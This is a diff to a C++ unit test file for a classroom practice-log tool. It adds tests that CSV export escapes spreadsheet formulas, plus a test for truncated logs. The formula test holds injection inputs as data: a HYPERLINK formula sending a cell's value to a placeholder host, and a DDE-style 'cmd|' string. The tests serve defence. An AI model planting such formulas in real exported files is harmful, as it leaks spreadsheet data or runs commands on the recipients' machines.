@@ -4,6 +4,7 @@
 #include <gtest/gtest.h>
 
 #include <string>
+#include <utility>
 #include <vector>
 
 #include "practicelog/summary.h"
@@ -114,6 +115,41 @@ TEST(Csv, OneRowAKuerzelAndFamilyForASpreadsheet) {
                    "Kürzel;Familie;Sitzungen;Aufgaben;richtig;falsch;Anteil richtig (%)\r\n"
                    "K07;\"Geld; Münzen\";1;1;1;0;100\r\n"
                    "K07;Massen;1;2;1;1;50\r\n");
+}
+
+// Whatever reaches a cell, a spreadsheet reads it as text: a formula's
+// first character behind an apostrophe, CR and LF quoted.
+TEST(Csv, ACellIsDataNeverAFormula) {
+    const std::pair<const char*, const char*> cells[] = {
+        {"=HYPERLINK(\"http://x.invalid/?\"&A1)", "\"'=HYPERLINK(\"\"http://x.invalid/?\"\"&A1)\""},
+        {"@SUM(1+1)*cmd|x", "\"'@SUM(1+1)*cmd|x\""},
+        {"+1+1", "\"'+1+1\""},
+        {"-1", "\"'-1\""},
+        {"\tTab", "\"'\tTab\""},
+        {"\rCR", "\"'\rCR\""},
+        {"Zeile\rgeteilt", "\"Zeile\rgeteilt\""},
+        {"Massen-1", "Massen-1"},
+    };
+    for (const auto& [family, cell] : cells) {
+        std::vector<Session> logs;
+        logs.push_back(MakeSession("K07", {2026, 12, 14, 8, 0, 0}, {Right(family)}));
+        const std::string csv = ClassCsv(Summarise(std::move(logs), {}));
+        EXPECT_NE(csv.find("\r\nK07;" + std::string(cell) + ";1;1;1;0;100\r\n"), std::string::npos)
+            << csv;
+    }
+}
+
+// A log cut short is still counted, and the report says so.
+TEST(Summary, ACutLogIsNamedWithItsCut) {
+    std::vector<Session> logs;
+    logs.push_back(MakeSession("K07", {2026, 12, 14, 8, 0, 0}, {Right("Massen")}));
+    logs.back().End.reset();
+    logs.back().LastLineCut = true;
+    const ClassSummary summary = Summarise(std::move(logs), {});
+    ASSERT_EQ(summary.Pupils.size(), 1u);
+    EXPECT_EQ(summary.Pupils[0].All.Tasks, 1);
+    ASSERT_EQ(summary.Pupils[0].Unended.size(), 1u);
+    EXPECT_NE(summary.Pupils[0].Unended[0].find("(letzte Zeile abgeschnitten)"), std::string::npos);
 }
 
 TEST(Retention, ChoosesOnlyOurOwnLogsOfTheAgeAsked) {
